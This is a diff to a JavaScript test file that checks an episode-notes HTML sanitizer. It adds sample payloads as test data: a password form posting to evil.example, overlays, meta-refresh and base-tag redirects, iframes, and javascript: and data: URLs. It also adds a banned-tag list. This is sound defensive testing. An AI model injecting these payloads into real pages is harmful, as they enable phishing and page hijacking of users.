@@ -43,6 +43,61 @@ describe('episode notes', () => {
     expect(html).not.toMatch(/onerror|script|javascript/)
   })
 
+  it.each([
+    [
+      'an overlay',
+      '<div style="position:fixed;inset:0;z-index:99999" class="x" id="y">cover</div>',
+    ],
+    [
+      'a form',
+      '<form action="https://evil.example/"><input type="password" name="p"><button>Go</button></form>',
+    ],
+    [
+      'style tricks',
+      '<style>body{display:none}</style><link rel="stylesheet" href="https://e.example/a.css"><p style="font-size:900px">x</p>',
+    ],
+    [
+      'embedded content',
+      '<iframe src="https://e.example/"></iframe><object data="x"></object><embed src="y"><video src="z"></video><svg><a href="javascript:1">s</a></svg>',
+    ],
+    [
+      'page-level tags',
+      '<base href="https://e.example/"><meta http-equiv="refresh" content="0;url=https://e.example/">',
+    ],
+    [
+      'handlers and odd schemes',
+      '<p onclick="x()">p</p><a href="data:text/html,hi">d</a><img src="javascript:alert(1)"><a href="//e.example/">r</a>',
+    ],
+  ])('keeps nothing of %s that could style, cover or post', (_case, notes) => {
+    const doc = new DOMParser().parseFromString(notesHtml(notes), 'text/html')
+    const elements = [...doc.body.querySelectorAll('*')]
+    const tags = new Set(elements.map((e) => e.tagName.toLowerCase()))
+    for (const banned of [
+      'form',
+      'input',
+      'button',
+      'style',
+      'link',
+      'iframe',
+      'object',
+      'embed',
+      'video',
+      'svg',
+      'base',
+      'meta',
+    ]) {
+      expect(tags.has(banned)).toBe(false)
+    }
+    for (const element of elements) {
+      const names = element.getAttributeNames()
+      expect(names.filter((n) => !['href', 'src', 'alt'].includes(n))).toEqual([])
+      for (const name of ['href', 'src']) {
+        const value = element.getAttribute(name)
+        if (value !== null) expect(value).toMatch(/^https?:\/\//)
+      }
+    }
+  })
+
   it('uses the show notes, else the description, else a blank', () => {
     expect(episodeNotes(episode('a', { notes: 'N', description: 'D' }))).toBe('N')
     expect(episodeNotes(episode('a', { description: 'D' }))).toBe('D')
